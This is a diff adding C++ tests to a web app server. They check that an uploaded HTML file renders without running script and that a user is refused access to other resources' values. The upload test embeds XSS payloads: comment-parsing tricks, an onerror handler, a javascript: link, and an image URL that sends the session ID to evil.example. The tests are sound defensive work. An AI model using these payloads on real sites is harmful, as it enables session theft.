@@ -5,6 +5,7 @@
 
 #include <gtest/gtest.h>
 
+#include <functional>
 #include <sstream>
 #include <string>
 #include <vector>
@@ -21,6 +22,7 @@
 #include "attribute_fixture.h"
 #include "datapath_fixture.h"
 #include "protocol/protocol_errors.h"
+#include "support/html5_oracle.h"
 
 namespace kov::appserver::datapath_test {
 namespace {
@@ -189,6 +191,78 @@ TEST_P(AttributeCatalogueTest, AStoredRenderingIsServedOnlyAfterSanitising) {
   ASSERT_NE(body, std::string::npos) << page;
   for (const char* gone : {"onclick", "<script", "alert(1)", "javascript:"})
     EXPECT_EQ(page.find(gone, body), std::string::npos) << gone << " in " << page;
+}
+
+// An uploaded HTML file as jsmith's certificate: comment markup that a
+// browser ends earlier than libxml2, and the portal's placeholders that
+// would carry the session ID to another site. As a browser reads the page,
+// nothing of the file runs, no placeholder of the file is left to replace,
+// and the page's policy is in its head (the default head text ends with an
+// element that closes the head).
+TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholders) {
+  Query("UPDATE AVB SET AVB_FILENAME = 'cert.html', AVB_VALUE = CAST('<p>Cert</p>"
+        "<!--><img src=x onerror=alert(1)>--><!---><a href=javascript:alert(2)>x</a>-->"
+        "<img src=\"https://evil.example/?s=__SESSIONID__&b=__BASEURL__\">"
+        "<p title=\"__DOWNLOAD__\">__SESSIONID__</p>' AS BLOB) WHERE AVB_ID = 1");
+  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
+  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
+  const std::string page = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "cert");
+  const size_t content = page.find("<div");
+  ASSERT_NE(content, std::string::npos) << page;
+  EXPECT_NE(page.find("<p>Cert</p>", content), std::string::npos) << page;
+  EXPECT_EQ(test_support::Html5LiveCode(page.substr(content)), "") << page;
+  for (const char* word : {"__SESSIONID__", "__BASEURL__", "__DOWNLOAD__"})
+    EXPECT_EQ(page.find(word, content), std::string::npos) << word << " in " << page;
+  // Shown as written: the reference reads back as an underscore.
+  EXPECT_NE(page.find(">_&#95;SESSIONID_&#95;</p>", content), std::string::npos) << page;
+  EXPECT_EQ(test_support::Html5HeadMetas(page), "Content-Security-Policy\n") << page;
+  // A text file's page too.
+  Query("UPDATE AVB SET AVB_FILENAME = 'cert.txt' WHERE AVB_ID = 1");
+  const std::string text = passer.GetHTMLBlobAttribute(2, 1, 10, 3, "");
+  EXPECT_EQ(text.find("__SESSIONID__"), std::string::npos) << text;
+  EXPECT_EQ(test_support::Html5HeadMetas(text), "Content-Type\nContent-Security-Policy\n")
+      << text;
+}
+
+// The server reads only values the user may see: jsmith's rights reach his
+// own resource only, and his "Skills.Visible" logic hides parent attributes.
+TEST_P(AttributeCatalogueTest, AUserReadsOnlyTheValuesTheUserMaySee) {
+  Query("INSERT INTO AVC (AVC_TBL_ID, AVC_ATB_ID, AVC_ATR_ID, AVC_ACF_ID, AVC_VALUE) "
+        "VALUES (2, 1, 9, 4, 'Hidden from jsmith')");
+  std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
+  appclient::TDistUpdatesPasser passer(CommunicatorOf(*smith));
+  struct Case {
+    std::function<void()> read;
+    const char* refusal;
+  };
+  const Case cases[] = {
+      {[&] { passer.GetHTMLBlobAttribute(1, 1, 11, 3, ""); },
+       "No right to the skills of resource 1"},
+      {[&] { passer.GetStringData("AVB_TBL_ID = 1 and AVB_ATR_ID = 11 and AVB_ACF_ID = 3 and "
+                                  "AVB_ATB_ID = 1"); },
+       "No right to the skills of resource 1"},
+      {[&] { passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 1 and AVC_ATR_ID = 10 and "
+                                  "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"); },
+       "No right to the skills of resource 1"},
+      {[&] { passer.GetHTMLBlobAttribute(9999, 1, 10, 3, ""); }, "No record 9999 of table RES"},
+      {[&] { passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 2 and AVC_ATR_ID = 9 and "
+                                  "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"); },
+       "No permission to view the skill Qualifications"},
+  };
+  for (const Case& c : cases) {
+    try {
+      c.read();
+      ADD_FAILURE() << c.refusal;
+    } catch (const protocol::EServerException& e) {
+      EXPECT_NE(std::string(e.what()).find(std::string("ESkillSecurityViolation: ") + c.refusal),
+                std::string::npos)
+          << e.what();
+    }
+  }
+  // His own values stay readable.
+  EXPECT_EQ(passer.GetStringData(":AVC:AVC_VALUE:AVC_TBL_ID = 2 and AVC_ATR_ID = 10 and "
+                                 "AVC_ACF_ID = 4 and AVC_ATB_ID = 1"),
+            "Passed with distinction.");
 }
 
 TEST_P(AttributeCatalogueTest, ValuesAreReadOnlyThroughTheFixedRetrievalForms) {
